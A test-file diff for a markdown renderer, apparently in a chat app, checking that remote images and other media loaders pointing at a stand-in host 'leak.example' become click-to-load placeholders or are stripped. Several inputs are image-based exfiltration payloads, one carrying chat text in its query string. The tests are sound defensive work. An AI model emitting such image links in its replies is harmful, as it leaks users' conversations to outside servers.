@@ -62,3 +62,60 @@ describe("markdown", () => {
     expect(pre.textContent).toBe("graph TD; A-->B");
   });
 });
+
+describe("remote images wait for a click", () => {
+  const dataPng = "data:image/png;base64,iVBORw0KGgo=";
+  const attributes = (root: HTMLElement) =>
+    Array.from(root.querySelectorAll("*")).flatMap((el) =>
+      Array.from(el.attributes).map((a) => `${el.tagName.toLowerCase()} ${a.name}=${a.value}`));
+
+  const remote: [string, string, string][] = [
+    ["markdown image", "![chart](http://leak.example:8080/?q=the%20chat)", "leak.example:8080"],
+    ["HTML image", '<img src="https://leak.example/x.png">', "leak.example"],
+    ["protocol-relative image", '<img alt="logo" src="//cdn.leak.example/x.png">', "cdn.leak.example"],
+    ["upper-case scheme", "![x](HTTPS://LEAK.EXAMPLE/a.png)", "leak.example"],
+  ];
+  it.each(remote)("%s becomes a placeholder naming its host", (_name, input, host) => {
+    const root = dom(renderMarkdown(input));
+    expect(root.querySelector("img")).toBeNull();
+    const button = root.querySelector<HTMLButtonElement>("button.remote-image")!;
+    expect(button.textContent).toMatch(new RegExp(`^Open image.* from ${host.replace(/\./g, "\\.")}$`));
+    expect(new URL(button.dataset.remoteImage!).host).toBe(host);
+    // The address is only in the placeholder's own attributes, never where the page would load it.
+    expect(attributes(root).filter((a) => !/^button (data-remote-image|title)=/.test(a)).join(" ")).not.toMatch(/leak\.example/i);
+  });
+
+  it("names the image's alt text", () => {
+    const button = dom(renderMarkdown("![sales chart](https://leak.example/c.png)")).querySelector("button.remote-image")!;
+    expect(button.textContent).toBe('Open image "sales chart" from leak.example');
+  });
+
+  it("shows data:, blob: and same-origin images at once", () => {
+    const blob = `blob:${window.location.origin}/0b6f1c2e-0000-4000-8000-000000000000`;
+    for (const src of [dataPng, blob, "/api/v1/images/generated.png", "images/a.png", `${window.location.origin}/x.png`]) {
+      const root = dom(renderMarkdown(`<img src="${src}">`));
+      expect(root.querySelector("img")?.getAttribute("src"), src).toBe(src);
+      expect(root.querySelector("button")).toBeNull();
+    }
+  });
+
+  const loaders: [string, string][] = [
+    ["srcset", '<img src="/ok.png" srcset="http://leak.example/a.png 2x">'],
+    ["picture source", '<picture><source srcset="http://leak.example/a.png"><img src="/ok.png"></picture>'],
+    ["video poster and source", '<video poster="http://leak.example/p.png" src="https://leak.example/v.mp4"></video>'],
+    ["audio", '<audio src="https://leak.example/a.mp3"></audio>'],
+    ["svg image", '<svg><image href="http://leak.example/a.png"></image></svg>'],
+    ["foreign blob", '<img src="blob:http://leak.example/0b6f1c2e">'],
+    ["forged placeholder mark", '<img data-velunor-remote="http://leak.example/a.png"><div data-velunor-remote="x">t</div>'],
+  ];
+  it.each(loaders)("%s loads nothing from another server", (_name, input) => {
+    const root = dom(renderMarkdown(input));
+    expect(attributes(root).join(" ")).not.toMatch(/leak\.example|data-velunor-remote/i);
+    expect(root.querySelector("button")).toBeNull();
+  });
+
+  it("keeps links to other servers, which load only when clicked", () => {
+    const a = dom(renderMarkdown("[report](https://leak.example/r)")).querySelector("a")!;
+    expect(a.getAttribute("href")).toBe("https://leak.example/r");
+  });
+});
